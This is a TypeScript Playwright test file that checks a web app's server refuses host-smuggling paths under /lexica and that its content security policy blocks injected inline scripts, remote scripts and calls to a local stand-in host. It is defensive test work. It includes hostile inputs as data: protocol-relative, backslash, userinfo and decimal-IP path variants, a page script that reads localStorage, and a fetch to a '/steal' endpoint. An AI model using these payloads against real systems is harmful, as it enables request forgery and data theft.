/*
 * Checks that the web server neither forwards a request to a foreign host nor lets the app page
 * run or call one. A small local server plays that host and notes each address it is asked for, so
 * an empty list proves that nothing got through. The list is emptied before each test, while the
 * server and its port last for the whole run of the file.
 */
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';

import { expect, test } from './fixtures';

// The web server serves the app and passes one call through to the search service; a page on
// any other host must never run under the app's origin.

let elsewhere: Server;
/**
 * Known only once the server listens, so tests must read it while they run and not while they are
 * being declared.
 */
let port = 0;
let reached: string[] = [];

test.beforeAll(async () => {
  elsewhere = createServer((req, res) => {
    reached.push(req.url ?? '');
    // Calls from other origins are allowed here, so a refused fetch cannot be put down to a
    // missing CORS header.
    res.writeHead(200, { 'Content-Type': 'text/html', 'Access-Control-Allow-Origin': '*' });
    res.end(
      '<html><body><script>document.title = localStorage.getItem("pictavo.seen") ?? "read";</script>evil</body></html>',
    );
  });
  // Port 0 lets the system pick a free one.
  await new Promise<void>((resolve) => elsewhere.listen(0, '127.0.0.1', resolve));
  port = (elsewhere.address() as AddressInfo).port;
});

test.afterAll(async () => {
  // Without this, close() could wait for connections the browser still holds open.
  elsewhere.closeAllConnections();
  await new Promise<void>((resolve) => elsewhere.close(() => resolve()));
});

test.beforeEach(() => {
  reached = [];
});

test('paths that name another host under /lexica answer 404 and reach nothing', async ({ page, returningUser }) => {
  for (const hostile of [
    `/lexica//127.0.0.1:${port}/evil.html`,
    `/lexica/\\127.0.0.1:${port}/evil.html`,
    `/lexica//user@127.0.0.1:${port}/evil.html`,
    `/lexica//2130706433:${port}/evil.html`,
  ]) {
    const response = await page.goto(hostile);
    // The path is part of the compared object so that a failure names it.
    expect({ hostile, status: response?.status() }).toEqual({ hostile, status: 404 });
    await expect(page.locator('body')).not.toContainText('evil');
  }
  expect(reached).toEqual([]);
});

test('the app page is served with nosniff and a content policy that stops scripts and calls the app does not make', async ({
  page,
  returningUser,
  contentPolicy,
}) => {
  const response = await page.goto('/');
  expect(response?.headers()['x-content-type-options']).toBe('nosniff');
  expect(response?.headers()['content-security-policy']).toContain("script-src 'self'");
  await expect(page.getByTestId('screen-Home')).toBeVisible();

  const outcome = await page.evaluate(async (address) => {
    const inline = document.createElement('script');
    inline.textContent = 'window.__injected = true';
    document.head.append(inline);
    const remote = document.createElement('script');
    remote.src = `${address}/evil.js`;
    // The handlers are attached before the element is appended, so neither outcome can be missed.
    const remoteLoaded = new Promise<string>((resolve) => {
      remote.onload = () => resolve('ran');
      remote.onerror = () => resolve('refused');
    });
    document.head.append(remote);
    const call = await fetch(`${address}/steal`).then(
      () => 'sent',
      () => 'refused',
    );
    return { injected: (window as { __injected?: boolean }).__injected ?? false, remote: await remoteLoaded, call };
  }, `http://127.0.0.1:${port}`);

  expect(outcome).toEqual({ injected: false, remote: 'refused', call: 'refused' });
  expect(reached).toEqual([]);
  // One report each is expected for the inline script, the remote script and the call; they may
  // arrive late, hence the poll.
  await expect.poll(() => contentPolicy.blocked.length).toBeGreaterThanOrEqual(3);
  // Expected here; every other journey runs with none.
  contentPolicy.blocked.length = 0;
});
